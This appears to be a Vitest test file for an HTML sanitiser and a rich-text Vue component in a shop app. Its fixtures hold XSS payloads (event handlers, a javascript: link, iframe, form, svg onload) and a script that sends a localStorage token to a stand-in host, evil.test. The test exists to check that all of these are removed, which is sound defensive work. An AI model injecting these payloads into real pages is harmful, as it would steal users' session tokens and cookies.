import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'

vi.mock('@/config', async (orig) => ({ ...(await orig<object>()), IMG_URL: 'https://img.shop.test' }))
// happy-dom's tree walking trips DOMPurify (it drops plain paragraphs and keeps
// handlers), so here our own allow-list walk is checked on its own; the
// release-notes journey runs the real pair in Chromium.
vi.mock('dompurify', () => ({
  default: () => ({ isSupported: true, sanitize: (html: string) => html }),
}))

const { sanitizeHtml } = await import('./sanitize')
const VtRichText = (await import('./vt-rich-text.vue')).default

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml', () => {
  const hostileArticle = `
    <p onclick="alert(1)">牧场<b>新闻</b></p>
    <img src=x onerror="alert(document.cookie)">
    <script>fetch('https://evil.test/?t='+localStorage.TOKEN)</script>
    <a href="javascript:alert(1)">点我</a>
    <iframe src="https://evil.test"></iframe>
    <svg onload="alert(1)"><circle r="5"/></svg>
    <form action="https://evil.test"><input name="pwd"></form>
    <div style="position:fixed;top:0;color:red">盖住</div>
    <img src="data:image/svg+xml;base64,PHN2Zz4=">
    <img src="//evil.test/a.png">`

  it('keeps the text but no handler, script, frame, form or foreign scheme', () => {
    const box = parse(hostileArticle)
    expect(box.textContent).toContain('牧场新闻')
    expect(box.textContent).toContain('点我')
    expect(box.querySelectorAll('script, iframe, svg, form, input').length).toBe(0)
    for (const el of box.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) expect(attr.startsWith('on')).toBe(false)
    }
    expect(box.querySelector('a')?.getAttribute('href')).toBeNull()
    const srcs = [...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))
    expect(srcs.every((s) => s === null || s.startsWith('https://img.shop.test/'))).toBe(true)
    const style = box.querySelector('div')?.getAttribute('style') ?? ''
    expect(style).toContain('color:red')
    expect(style).not.toContain('position')
  })

  it('turns a hostile store introduction inert too', () => {
    const box = parse('<img src=x onerror=alert(1)>欢迎光临<a href="https://shop.test/x" target="_top">官网</a>')
    expect(box.innerHTML).not.toMatch(/onerror|alert/)
    expect(box.textContent).toBe('欢迎光临官网')
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://shop.test/x')
    expect(box.querySelector('a')?.hasAttribute('target')).toBe(false)
  })

  it.each([
    ['/public/upload/goods/1.jpg', 'https://img.shop.test/public/upload/goods/1.jpg'],
    ['public/a.png', 'https://img.shop.test/public/a.png'],
    ['https://cdn.test/b.png', 'https://cdn.test/b.png'],
    ['http://cdn.test/c.png', 'http://cdn.test/c.png'],
  ])('image source %s becomes %s', (src, want) => {
    expect(parse(`<img src="${src}">`).querySelector('img')?.getAttribute('src')).toBe(want)
  })

  it.each([[null], [undefined], ['']])('gives empty text for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})

describe('vt-rich-text', () => {
  it('renders sanitised HTML and hands link taps to the page instead of navigating', async () => {
    const w = mount(VtRichText, { props: { html: '<p>说明<a href="https://shop.test/a">详情</a></p><img src=x onerror=alert(1)>' } })
    expect(w.html()).not.toContain('onerror')
    await w.find('a').trigger('click')
    expect(w.emitted('link')).toEqual([['https://shop.test/a']])
    await w.setProps({ html: '<b>新版本</b>' })
    expect(w.text()).toBe('新版本')
  })
})
